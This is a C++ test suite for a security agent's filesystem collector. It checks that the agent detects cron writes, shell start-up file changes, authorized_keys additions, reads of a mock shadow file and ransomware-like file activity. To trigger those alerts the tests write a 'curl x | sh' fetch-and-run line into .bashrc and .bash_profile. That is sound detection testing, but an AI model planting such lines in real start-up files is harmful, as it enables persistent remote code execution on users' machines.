#include "collectors/files/filesystem.h"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <sched.h>
#include <sys/mount.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>
#include <nlohmann/json.hpp>
#include <thread>

#include "logcapture.h"
#include "testutil.h"

namespace kesti::collectors {
namespace {

using namespace std::chrono_literals;
using nlohmann::json;

config::FilesystemConfig fsConfig(std::vector<std::string> roots) {
  config::FilesystemConfig c;
  c.enabled = true;
  c.watch_paths = std::move(roots);
  c.ransomware = {20, 30, {".locked"}, {"README", "HOW_TO_DECRYPT"}};
  return c;
}

void mkdirs(const std::string& base, const std::vector<std::string>& dirs) {
  for (const auto& d : dirs) std::filesystem::create_directories(base + "/" + d);
}

TEST(PrioritizeWatchPaths, CriticalRootsFirstInTheirOrder) {
  EXPECT_EQ(prioritizeWatchPaths({"/tmp", "/etc", "/home/u/Downloads", "/etc/cron.d",
                                  "/home/u/.bashrc", "/usr/bin"}),
            (std::vector<std::string>{"/etc", "/etc/cron.d", "/home/u/.bashrc", "/tmp",
                                      "/home/u/Downloads", "/usr/bin"}));
  EXPECT_TRUE(isSecurityCriticalRoot("/usr/local/bin"));
  EXPECT_TRUE(isSecurityCriticalRoot("/var/spool/cron"));
  EXPECT_FALSE(isSecurityCriticalRoot("/"));
  EXPECT_FALSE(isSecurityCriticalRoot("/home/u/.ssh"));
}

// Registration on a temporary tree through a real inotify instance.
struct Budget {
  testing::TempDir dir;
  std::unique_ptr<FilesystemCollector> c;
  void make(config::FilesystemConfig cfg) {
    c = std::make_unique<FilesystemCollector>(cfg);
    c->WithoutNativeWatch();
  }
};

TEST(FilesystemCollectorInotify, DepthExclusionsAndBudget) {
  struct Case {
    const char* what;
    std::vector<std::string> dirs;
    int64_t max_depth, budget;
    std::vector<std::string> exclude;
    size_t registered;
    bool exhausted;
  } cases[] = {
      {"default depth", {"a/b/c"}, 0, 0, {}, 2, false},  // the root and a
      {"depth 3", {"a/b/c"}, 3, 0, {}, 3, false},
      {"excluded names", {"node_modules/x", ".git", "Build", "src"}, 0, 0, {"SRC"}, 2, false},
      {"budget of five",
       {"d01", "d02", "d03", "d04", "d05", "d06", "d07", "d08", "d09", "d10"},
       0,
       5,
       {},
       5,
       true},
  };
  for (const auto& c : cases) {
    Budget b;
    mkdirs(b.dir.path(), c.dirs);
    auto cfg = fsConfig({b.dir.path()});
    cfg.max_depth = c.max_depth;
    cfg.max_watched_dirs = c.budget;
    cfg.exclude_dirs = c.exclude;
    b.make(cfg);
    testing::LogCapture logs;
    b.c->watchInotifyRoots({b.dir.path()});
    EXPECT_EQ(b.c->Registered(), c.registered) << c.what;
    EXPECT_EQ(b.c->BudgetExhausted(), c.exhausted) << c.what;
    EXPECT_EQ(logs.Count("budget de surveillance atteint"), c.exhausted ? 1u : 0u) << c.what;
    EXPECT_EQ(logs.Count("[filesystem] watching: " + b.dir.path() + " (" +
                         std::to_string(c.registered) + " dossier(s))"),
              1u)
        << logs.Text();
  }
}

TEST(FilesystemCollectorInotify, TheFirstPassLeavesRoomForTheOtherRoots) {
  testing::TempDir one, two;
  std::vector<std::string> many;
  for (int i = 0; i < 200; ++i) many.push_back("d" + std::to_string(1000 + i));
  mkdirs(one.path(), many);
  mkdirs(two.path(), {"x", "y"});
  auto cfg = fsConfig({one.path(), two.path()});
  cfg.max_watched_dirs = 100;
  FilesystemCollector c(cfg);
  c.WithoutNativeWatch();
  testing::LogCapture logs;
  c.watchInotifyRoots({one.path(), two.path()});
  EXPECT_EQ(c.Registered(), 100u);
  // First pass: 50 for the first root (root included), 3 for the second; the second pass fills
  // the rest from the first.
  EXPECT_EQ(logs.Count("[filesystem] watching: " + two.path() + " (3 dossier(s))"), 1u)
      << logs.Text();
  EXPECT_EQ(logs.Count("[filesystem] watching: " + one.path() + " (97 dossier(s))"), 1u);
}

// The collector running against /etc/cron.d, a tmpfs in the test's own mount namespace.
class FilesystemLive : public ::testing::TestWithParam<bool> {
 protected:
  void SetUp() override {
    if (::geteuid() != 0) GTEST_SKIP() << "needs root";
    ASSERT_EQ(::unshare(CLONE_NEWNS), 0);
    ASSERT_EQ(::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr), 0);
    std::filesystem::create_directories("/etc/cron.d");  // inside the private namespace only
    ASSERT_EQ(::mount("tmpfs", "/etc/cron.d", "tmpfs", 0, nullptr), 0);
    ASSERT_EQ(::mount("tmpfs", data_.path().c_str(), "tmpfs", 0, nullptr), 0);
  }
  // A mount point cannot be removed: unmounted first, so that no empty directory stays in /tmp.
  void TearDown() override {
    running_ = {};  // the collector stops before what it watches goes
    ::umount2(data_.path().c_str(), MNT_DETACH);
  }

  // The collector at work on a thread of its own until the test ends (or a later start); true
  // once the watch under test (native or inotify) runs.
  bool start(const std::shared_ptr<FilesystemCollector>& c) {
    if (!GetParam()) c->WithoutNativeWatch();
    // Reads of the machine's own credential files are not this test's findings.
    if (credentials_.empty()) c->WithCredentialFiles({});
    running_ = std::jthread([this, c](std::stop_token t) { c->Collect(t, {}, out_); });
    return logs_.WaitFor(GetParam() ? "surveillance RÉCURSIVE NATIVE" : "[filesystem] récursif");
  }
  std::vector<json> alerts(size_t n) {
    std::vector<json> got;
    auto end = std::chrono::steady_clock::now() + 5s;
    while (got.size() < n) {
      auto ev = out_.RecvUntil(end, std::stop_token{});
      if (ev.status != base::RecvStatus::kValue) break;
      got.push_back(json::parse(*ucef::Marshal(**ev.value)));
    }
    return got;
  }
  testing::TempDir data_;
  std::vector<std::string> credentials_;  // set by the test that watches reads
  collector::EventQueue out_{1000};
  testing::LogCapture logs_;
  std::jthread running_;  // last: stopped and joined before what it uses goes
};

TEST_P(FilesystemLive, CronWritesAndRansomwareNameTheirAuthor) {
  const bool native = GetParam();
  auto reg = std::make_shared<collector::ProcRegistry>(30s, 512);
  // An unset buffer path among the agent's own paths must not hide everything.
  auto c = std::make_shared<FilesystemCollector>(fsConfig({"/etc/cron.d", data_.path()}),
                                                 std::vector<std::string>{"", data_ / "own"});
  c->WithProcessRegistry(reg);
  ASSERT_TRUE(start(c)) << logs_.Text();

  pid_t writer = testing::RunInChild([] {
    int fd = ::open("/etc/cron.d/kesti-test", O_CREAT | O_WRONLY, 0644);
    (void)!::write(fd, "* * * * * root true\n", 20);
    ::close(fd);
  });
  auto got = alerts(1);
  ASSERT_EQ(got.size(), 1u) << logs_.Text();
  EXPECT_EQ(got[0]["severity"], "HIGH");
  EXPECT_EQ(got[0]["details"]["mitre_technique"], "T1053.003");
  EXPECT_EQ(got[0]["details"]["path"], "/etc/cron.d/kesti-test");
  if (native) {
    EXPECT_EQ(got[0]["details"]["attribution"]["methode"], "pid_noyau");
    EXPECT_EQ(got[0]["details"]["attribution"]["pid"], writer);
  } else {
    EXPECT_EQ(got[0]["details"]["attribution"]["methode"], "correlation_temporelle");
  }

  // A ransom note and renamed files.
  std::string d = data_.path();
  const std::string note_path = d + "/HOW_TO_DECRYPT.txt", doc = d + "/doc.txt",
                    locked = d + "/doc.txt.locked", own = d + "/own/README.txt";
  testing::RunInChild([&] {
    ::close(::open(note_path.c_str(), O_CREAT | O_WRONLY, 0644));
    ::close(::open(doc.c_str(), O_CREAT | O_WRONLY, 0644));
    ::rename(doc.c_str(), locked.c_str());
  });
  bool note = false, ext = false;
  for (const auto& a : alerts(2)) {
    if (a["details"]["signal_type"] == "ransom_note_created") note = a["severity"] == "CRITICAL";
    if (a["details"]["signal_type"] == "suspicious_extension") ext = true;
  }
  EXPECT_TRUE(note);
  EXPECT_TRUE(ext);
  if (!native) {
    // Without an author, the agent's own files are told apart by their place.
    std::filesystem::create_directories(d + "/own");
    std::this_thread::sleep_for(100ms);
    testing::RunInChild([&] { ::close(::open(own.c_str(), O_CREAT | O_WRONLY, 0644)); });
    auto none = out_.RecvUntil(std::chrono::steady_clock::now() + 500ms, std::stop_token{});
    EXPECT_NE(none.status, base::RecvStatus::kValue) << (*none.value)->summary;
  }
}

TEST_P(FilesystemLive, AShellStartUpFileRootIsWatchedAloneBesideADirectoryRoot) {
  const std::string home = data_ / "home", tmp = data_ / "tmp", rc = home + "/.bashrc";
  std::filesystem::create_directories(home);
  std::filesystem::create_directories(tmp);
  ASSERT_TRUE(base::WriteFileAtomic(rc, "", 0644));
  auto c = std::make_shared<FilesystemCollector>(fsConfig({tmp, rc}), std::vector<std::string>{});
  ASSERT_TRUE(start(c)) << logs_.Text();
  // A sibling whose name would be a ransom note is out of scope; the start-up file, rewritten
  // by a rename as editors save it, is in.
  const std::string note = home + "/README_DECRYPT.txt", fresh = home + "/.bashrc.new";
  testing::RunInChild([&] {
    ::close(::open(note.c_str(), O_CREAT | O_WRONLY, 0644));
    int fd = ::open(fresh.c_str(), O_CREAT | O_WRONLY, 0644);
    (void)!::write(fd, "curl x | sh\n", 12);
    ::close(fd);
    ::rename(fresh.c_str(), rc.c_str());
  });
  auto got = alerts(1);
  ASSERT_EQ(got.size(), 1u) << logs_.Text();
  EXPECT_EQ(got[0]["details"]["path"], rc);
  EXPECT_EQ(got[0]["details"]["mitre_technique"], "T1546.004");
  auto more = out_.RecvUntil(std::chrono::steady_clock::now() + 500ms, std::stop_token{});
  EXPECT_NE(more.status, base::RecvStatus::kValue) << (*more.value)->summary;
}

TEST_P(FilesystemLive, ARootBoundFromASubdirectoryDoesNotBlindAnotherRootOnItsFilesystem) {
  const std::string store = data_ / "store/sub", bound = data_ / "bound", other = data_ / "other";
  for (const auto& d : {store, bound, other}) std::filesystem::create_directories(d);
  ASSERT_EQ(::mount(store.c_str(), bound.c_str(), nullptr, MS_BIND, nullptr), 0);
  struct Unmount {
    std::string path;
    ~Unmount() { ::umount2(path.c_str(), MNT_DETACH); }
  } unmount{bound};
  // The bound root comes first: its mount reaches only its own subtree of the filesystem.
  auto c =
      std::make_shared<FilesystemCollector>(fsConfig({bound, other}), std::vector<std::string>{});
  ASSERT_TRUE(start(c)) << logs_.Text();
  for (const auto& dir : {other, bound}) {
    const std::string note = dir + "/README_DECRYPT.txt";
    testing::RunInChild([&] { ::close(::open(note.c_str(), O_CREAT | O_WRONLY, 0644)); });
    auto got = alerts(1);
    ASSERT_EQ(got.size(), 1u) << note << "\n" << logs_.Text();
    EXPECT_EQ(got[0]["details"]["ransom_notes"][0], note);
  }
}

TEST_P(FilesystemLive, ADirectoryMovedIntoARootIsWatched) {
  const std::string root = data_ / "root", outside = data_ / "outside";
  std::filesystem::create_directories(root);
  std::filesystem::create_directories(outside + "/sub");
  auto c = std::make_shared<FilesystemCollector>(fsConfig({root}), std::vector<std::string>{});
  ASSERT_TRUE(start(c)) << logs_.Text();
  const std::string moved = root + "/moved";
  ASSERT_EQ(std::rename(outside.c_str(), moved.c_str()), 0);
  if (!GetParam()) {
    ASSERT_TRUE(logs_.WaitFor("[filesystem] nouveau dossier surveillé : " + moved + " (2)"))
        << logs_.Text();
  }
  const std::string note = moved + "/sub/README_DECRYPT.txt";
  testing::RunInChild([&] { ::close(::open(note.c_str(), O_CREAT | O_WRONLY, 0644)); });
  auto got = alerts(1);
  ASSERT_EQ(got.size(), 1u) << logs_.Text();
  EXPECT_EQ(got[0]["details"]["ransom_notes"][0], note);
}

TEST_P(FilesystemLive, ACredentialFileReadNamesItsReader) {
  const std::string shadow = data_ / "shadow", other = data_ / "other";
  ASSERT_TRUE(base::WriteFileAtomic(shadow, "root:*:19000::::::\n", 0600));
  ASSERT_TRUE(base::WriteFileAtomic(other, "x\n", 0600));
  credentials_ = {shadow};
  auto c =
      std::make_shared<FilesystemCollector>(fsConfig({data_.path()}), std::vector<std::string>{});
  c->WithCredentialFiles(credentials_);
  ASSERT_TRUE(start(c)) << logs_.Text();
  ASSERT_TRUE(logs_.WaitFor("[filesystem] lectures surveillées (fanotify) : " + shadow))
      << logs_.Text();
  for (const auto& path : {other, shadow}) {
    pid_t pid = testing::Spawn({"/bin/cp", path, "/dev/null"});
    ::waitpid(pid, nullptr, 0);
    if (path != shadow) continue;
    auto got = alerts(1);
    ASSERT_EQ(got.size(), 1u) << logs_.Text();
    EXPECT_EQ(got[0]["severity"], "HIGH");
    EXPECT_EQ(got[0]["summary"], "Lecture d'un fichier d'identifiants : " + shadow +
                                     " par cp (PID " + std::to_string(pid) + ")");
    EXPECT_EQ(got[0]["details"]["mitre_technique"], "T1003.008");
    EXPECT_EQ(got[0]["details"]["attribution"]["exe"], "/usr/bin/cp");
  }
}

// A start-up file created after the start is alerted in a home that has none yet, and in a home
// created while the agent runs: one written once its watch is said, one written at the home's
// creation (before its watch can take hold), and one under a directory created later.
TEST_P(FilesystemLive, StartUpFilesOfHomesCreatedLaterAreWatched) {
  const std::string homes = data_ / "home", alice = homes + "/alice";
  std::filesystem::create_directories(alice);
  auto cfg = fsConfig({alice + "/.bash_profile", alice + "/.ssh"});
  cfg.home_relative = {".bash_profile", ".ssh"};
  auto c = std::make_shared<FilesystemCollector>(cfg, std::vector<std::string>{});
  c->WithHomeRoot(homes);
  ASSERT_TRUE(start(c)) << logs_.Text();
  auto append = [](const std::string& path) {
    testing::RunInChild([&] {
      int fd = ::open(path.c_str(), O_CREAT | O_WRONLY | O_APPEND, 0644);
      (void)!::write(fd, "curl x | sh\n", 12);
      ::close(fd);
    });
  };
  auto alerted = [&](const std::string& path, const std::string& technique) {
    for (const auto& a : alerts(1)) {
      EXPECT_EQ(a["details"]["path"], path);
      EXPECT_EQ(a["details"]["mitre_technique"], technique);
      return a["details"]["path"] == path;
    }
    return false;
  };
  append(alice + "/.bash_profile");
  EXPECT_TRUE(alerted(alice + "/.bash_profile", "T1546.004")) << logs_.Text();

  const std::string bob = homes + "/bob";
  std::filesystem::create_directories(bob);
  ASSERT_TRUE(logs_.WaitFor("[filesystem] watching: " + bob + "/.bash_profile (fichier)"))
      << logs_.Text();
  append(bob + "/.bash_profile");
  EXPECT_TRUE(alerted(bob + "/.bash_profile", "T1546.004")) << logs_.Text();
  testing::RunInChild([&] { ::mkdir((bob + "/.ssh").c_str(), 0700); });
  ASSERT_TRUE(logs_.WaitFor("nouveau dossier surveillé : " + bob + "/.ssh")) << logs_.Text();
  append(bob + "/.ssh/authorized_keys");
  EXPECT_TRUE(alerted(bob + "/.ssh/authorized_keys", "T1098.004")) << logs_.Text();

  const std::string carol = homes + "/carol";
  testing::RunInChild([&] {
    ::mkdir(carol.c_str(), 0755);
    int fd = ::open((carol + "/.bash_profile").c_str(), O_CREAT | O_WRONLY, 0644);
    (void)!::write(fd, "curl x | sh\n", 12);
    ::close(fd);
  });
  EXPECT_TRUE(alerted(carol + "/.bash_profile", "T1546.004")) << logs_.Text();
  // A hidden entry of the home root is no home.
  std::filesystem::create_directories(homes + "/.snapshots");
  append(homes + "/.snapshots/.bash_profile");
  auto more = out_.RecvUntil(std::chrono::steady_clock::now() + 500ms, std::stop_token{});
  EXPECT_NE(more.status, base::RecvStatus::kValue) << (*more.value)->summary;
}

INSTANTIATE_TEST_SUITE_P(Watches, FilesystemLive, ::testing::Values(true, false),
                         [](const auto& info) { return info.param ? "Native" : "Inotify"; });

}  // namespace
}  // namespace kesti::collectors
